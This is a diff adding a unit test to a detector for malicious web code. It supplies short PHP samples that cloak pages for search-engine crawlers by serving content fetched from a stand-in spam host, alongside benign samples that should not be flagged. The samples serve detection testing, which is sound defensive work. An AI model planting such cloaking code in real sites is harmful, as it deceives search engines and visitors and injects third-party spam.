@@ -177,6 +177,20 @@ TEST(ShellDetector, NativeProgramsInALiteral) {
     });
 }
 
+TEST(ShellDetector, CrawlersShownFetchedPages) {
+    ExpectCases({
+        {"php", "<?php if (stripos($_SERVER['HTTP_USER_AGENT'], 'Googlebot') !== false) {\n"
+                "  echo get('http://spam.example/p.php?' . $_SERVER['REQUEST_URI']); exit; }\n"
+                "function get($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1); return curl_exec($c); }",
+         "php.bot-cloaking"},
+        {"php", "<?php $ua = strtolower($_SERVER['HTTP_USER_AGENT']);\nif (preg_match('/baiduspider|sogou/', $ua)) "
+                "print file_get_contents('http://spam.example/links.txt');", "php.bot-cloaking"},
+        // Crawlers kept out of the statistics; a feed fetched and shown to everyone.
+        {"php", "<?php if (strpos($_SERVER['HTTP_USER_AGENT'], 'Googlebot') === false) count_visit();\necho render($page);", ""},
+        {"php", "<?php echo file_get_contents('https://example.com/news.html');", ""},
+    });
+}
+
 TEST(ShellDetector, ProcessStartFromTheRequestOrAFormControl) {
     ExpectCases({
         {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">\nvoid Run(object s, EventArgs e) {\n"
